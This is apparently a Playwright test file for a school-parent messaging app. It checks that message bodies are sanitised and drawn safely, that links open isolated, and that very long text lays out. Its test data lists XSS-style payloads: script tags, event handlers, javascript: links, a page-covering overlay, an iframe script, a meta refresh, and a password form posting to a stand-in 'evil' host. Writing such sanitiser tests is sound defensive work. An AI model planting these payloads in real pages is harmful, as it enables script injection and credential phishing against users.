import type { Page } from "@playwright/test";
import { expect, ONE_CHILD_PARENT, openHarness, putPollOff, signInAs, test } from "./fixtures.ts";

// Hostile message bodies drawn as the details screen draws them: nothing in them runs, asks for
// input, or covers the header and the sheet around the body's box.

const RUN = (mark: string) => `(window.ran=window.ran||[]).push('${mark}')`;

const hostile: [string, string][] = [
  ["a script", `<p>Dear parents</p><script>${RUN("script")}</script>`],
  ["an onerror handler", `<img src="/no-such-picture.png" onerror="${RUN("onerror")}"><p>Picture</p>`],
  ["a javascript: link", `<a href="javascript:${RUN("link")}">Open the timetable</a>`],
  ["an SVG with onload", `<svg onload="${RUN("svg")}" width="40" height="40"><circle r="20" cx="20" cy="20"/></svg>`],
  [
    "a style that covers the page",
    `<style>#header,#sheet{display:none}</style>` +
      `<div style="position:fixed;inset:0;z-index:99999;background:red">Covered</div>`,
  ],
  [
    "a form asking for a password",
    `<form action="https://evil.example.invalid/steal" method="post"><label>Password</label>` +
      `<input type="password" name="pw"><button>Sign in</button></form>`,
  ],
  ["a frame with its own script", `<iframe srcdoc="<script>parent.${RUN("frame")}</script>"></iframe>`],
  ["a refresh to another page", `<meta http-equiv="refresh" content="0;url=https://evil.example.invalid/">`],
  ["the app's own class names", `<div class="launch-overlay sheet-layer modal-open">Borrowed</div>`],
];

async function topmostAt(page: Page, selector: string): Promise<boolean> {
  return page.evaluate((sel) => {
    const target = document.querySelector(sel) as HTMLElement;
    const box = target.getBoundingClientRect();
    const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
    return hit !== null && target.contains(hit);
  }, selector);
}

for (const [label, html] of hostile) {
  test(`a body with ${label}: nothing runs, nothing covers`, async ({ page, harnessSim }) => {
    await openHarness(page, harnessSim, "messageBody");
    const before = page.url();
    await page.evaluate((h) => window.bodyHarness.draw(h), html);
    const body = page.locator("#details-container");
    await expect(body).toBeAttached();
    const link = body.locator("a");
    if ((await link.count()) > 0) await link.first().click();
    await page.waitForTimeout(300);

    expect(await page.evaluate(() => window.ran ?? [])).toEqual([]);
    expect(page.url()).toBe(before);
    expect(
      await body
        .locator(
          "script, style, iframe, form, input, button, svg, meta, object, embed, [style], [class], [href^='javascript' i]",
        )
        .count(),
    ).toBe(0);
    expect(
      await body.evaluate((el) =>
        [...el.querySelectorAll("*")].some((e) => e.getAttributeNames().some((n) => n.startsWith("on"))),
      ),
    ).toBe(false);
    expect(await topmostAt(page, "#header")).toBe(true);
    expect(await topmostAt(page, "#sheet")).toBe(true);
  });
}

test("a body keeps the school's formatting and line breaks", async ({ page, harnessSim }) => {
  await openHarness(page, harnessSim, "messageBody");
  await page.evaluate(() =>
    window.bodyHarness.draw(
      "<p>Dear parents,</p><ul><li><b>Atlas</b></li><li><i>Ruler</i></li></ul>Line one\nLine two",
    ),
  );
  const body = page.locator("#details-container");
  await expect(body.locator("b")).toHaveText("Atlas");
  await expect(body.locator("li")).toHaveCount(2);
  // biome-ignore lint/performance/useDomNodeTextContent: the text as drawn, where kept line breaks show
  const text = await body.evaluate((el) => (el as HTMLElement).innerText);
  expect(text).toContain("Line one\nLine two");
});

test("a link opens outside the app, cut off from it", async ({ page, harnessSim }) => {
  await openHarness(page, harnessSim, "messageBody");
  await page.evaluate(
    (url) => window.bodyHarness.draw(`<p>See <a href="${url}/outside.html">the notice</a>.</p>`),
    harnessSim.url,
  );
  const link = page.locator("#details-container a");
  await expect(link).toHaveAttribute("rel", "noopener noreferrer");
  await expect(link).toHaveAttribute("target", "_blank");
  const popup = page.waitForEvent("popup");
  await link.click();
  const outside = await popup;
  expect(outside.url()).toBe(`${harnessSim.url}/outside.html`);
  expect(await outside.evaluate(() => window.opener)).toBeNull();
  expect(page.url()).toContain("messageBody.html");
  expect(await page.evaluate(() => window.bodyHarness.opened)).toEqual([`${harnessSim.url}/outside.html`]);
});

test("a message of one 1 MB word: the list and the message draw, and the message scrolls to its end", async ({
  app,
  sim,
}) => {
  const title = "Parent-Teacher Meeting on Saturday";
  // Devanagari without a blank: the browser once took minutes to lay it out.
  const word = "कविताक्षत्रविद्यालय".repeat(52_000);
  const state = (await (await fetch(`${sim.url}/__sim/state`)).json()) as {
    data: { diary: { title: string; body: string }[] };
  };
  const message = state.data.diary.find((m) => m.title === title);
  if (!message) throw new Error("no such message");
  message.body = `<p>${word}</p>`;
  await fetch(`${sim.url}/__sim/data`, {
    method: "POST",
    body: JSON.stringify({ name: "diary", value: state.data.diary }),
  });
  await signInAs(app, ONE_CHILD_PARENT);
  await app.evaluate(() => localStorage.setItem("seenWalkThrough", "true"));
  await putPollOff(app);
  await app.getByRole("button", { name: "Menu" }).click();
  await app.getByRole("dialog", { name: "Menu" }).getByRole("button", { name: "All Notifications" }).click();

  const row = app.locator(".message", { hasText: title });
  await expect(row.locator(".message__desc")).toBeVisible();
  await row.locator(".message__open").click();
  const details = app.locator("[data-state='app.diarydetails']");
  const body = details.locator("#details-container");
  await expect(body).toHaveText(word);
  const width = await details.evaluate((el) => el.clientWidth);
  expect(await body.evaluate((el) => el.scrollWidth)).toBeLessThanOrEqual(width);

  await details.hover();
  await app.mouse.wheel(0, 2000);
  await expect.poll(() => details.evaluate((el) => el.scrollTop)).toBeGreaterThan(1000);
  await details.evaluate((el) => el.scrollTo({ top: el.scrollHeight }));
  await expect.poll(() => details.evaluate((el) => el.scrollTop + el.clientHeight >= el.scrollHeight - 1)).toBe(true);
});
